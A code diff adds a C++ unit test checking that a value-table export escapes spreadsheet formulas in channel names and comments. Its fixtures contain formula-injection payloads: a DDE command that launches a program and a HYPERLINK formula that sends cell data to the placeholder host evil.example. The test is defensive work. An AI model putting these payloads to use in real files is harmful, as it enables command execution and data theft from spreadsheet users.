@@ -265,3 +265,18 @@ TEST(ValueTable, AudioCommentsAsEvents) {
     rec.ViewFrom = 311;
     EXPECT_EQ(BuildTable(rec, s).Events.size(), 1u);
 }
+
+// A channel name or comment that a spreadsheet would run as a formula stays text when the table
+// is pasted; negative values stay numbers.
+TEST(ValueTable, FormulasInNamesAndCommentsStayText) {
+    TRecording rec;
+    Fill(rec, 10, {"=cmd|' /C calc'!A0"});
+    rec.Channels[0]->Values.assign(10, -2.0f);
+    Comment(rec, "=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")", 5);
+    const TValueTable t = BuildTable(rec, Plain(TValueKind::Current));
+    ASSERT_EQ(t.Lines.size(), 2);
+    EXPECT_EQ(t.Lines[0], QStringLiteral("\"Datum Uhrzeit\"\t\"'=cmd|' /C calc'!A0\""));
+    EXPECT_TRUE(t.Lines[1].endsWith(QStringLiteral("\t-2.00000\t\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"x\"\")\"")))
+        << t.Lines[1].toStdString();
+    EXPECT_EQ(t.Events[0].RowText, QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"x\")"));
+}
